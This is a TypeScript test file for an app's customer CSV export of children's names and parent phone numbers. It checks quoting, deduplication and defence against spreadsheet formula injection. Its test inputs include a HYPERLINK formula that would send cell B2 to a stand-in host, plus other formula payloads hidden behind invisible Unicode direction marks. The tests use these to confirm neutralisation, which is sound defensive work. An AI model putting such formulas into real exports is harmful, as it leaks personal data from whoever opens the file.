import { describe, expect, it } from 'vitest';
import { Child } from '../models/child';
import { LocalDateTime } from '../utils/date_time';
import { MemoryFilePlatform } from '../platform/files';
import { customersCsv, CustomerExportService } from './customer_export_service';

describe('customer export', () => {
  const child = (name: string, phone: string) =>
    new Child({ id: name, name, birthDate: LocalDateTime.of(2020, 1, 1), parentPhone: phone });

  it('writes one quoted line per phone, byte for byte', () => {
    // " 0912 " and "0912" trim to one phone, so their names join in input order, and the blank
    // phone is dropped. Rows sort by code unit, which puts Latin names before Persian ones.
    const csv = customersCsv([
      child('سارا', ' 0912 '),
      child('Zed "Z"', '0935'),
      child('بی‌شماره', '   '),
      child('علی', '0912'),
      child(' Ali ', '0936'),
    ]);
    expect(csv).toBe(
      '\uFEFFنام کودک / کودکان,شماره تماس والد\r\n"Ali","0936"\r\n"Zed ""Z""","0935"\r\n"سارا، علی","0912"',
    );
    const bytes = new TextEncoder().encode(csv);
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it('still shares the header alone when no child has a phone', async () => {
    const files = new MemoryFilePlatform();
    await CustomerExportService.exportAndShare(
      { children: [child('a', '')], whenHistoryReady: () => Promise.resolve() },
      files,
      LocalDateTime.of(2024, 3, 5),
    );
    expect(new TextDecoder().decode(files.shared[0].bytes)).toBe('نام کودک / کودکان,شماره تماس والد');
    expect([
      files.shared[0].name,
      files.shared[0].mimeType,
      files.shared[0].subject,
      files.shared[0].text,
    ]).toEqual([
      'lumo_customers_2024-03-05.csv',
      'text/csv',
      'خروجی مشتریان لومو',
      'فهرست نام و شماره تماس مشتریان',
    ]);
  });

  it.each([
    ['=HYPERLINK("http://x/?"&B2,"x")', '0912', `"'=HYPERLINK(""http://x/?""&B2,""x"")","0912"`],
    ['+1+2', '0912', `"'+1+2","0912"`],
    ['-2+3', '0912', `"'-2+3","0912"`],
    ['@SUM(A1)', '0912', `"'@SUM(A1)","0912"`],
    ['سارا', '+989121234567', `"سارا","'+989121234567"`],
    ['سارا', '=1+1', `"سارا","'=1+1"`],
    ['a=b', '0912-123', `"a=b","0912-123"`],
    ["'quoted", '0912', `"'quoted","0912"`],
    ['\u200E=1+1', '0912', `"'\u200E=1+1","0912"`],
    ['\u202B\u2067@SUM(A1)', '0912', `"'\u202B\u2067@SUM(A1)","0912"`],
    ['سارا', '\u200F+989121234567', `"سارا","'\u200F+989121234567"`],
    ['\u2069-1', '\u202E=1', `"'\u2069-1","'\u202E=1"`],
    ['\u200Eسارا', '\u200F0912', `"\u200Eسارا","\u200F0912"`],
  ])('writes the name %j with phone %j as plain text', (name, phone, line) => {
    expect(customersCsv([child(name, phone)])).toBe(`\uFEFFنام کودک / کودکان,شماره تماس والد\r\n${line}`);
  });
});
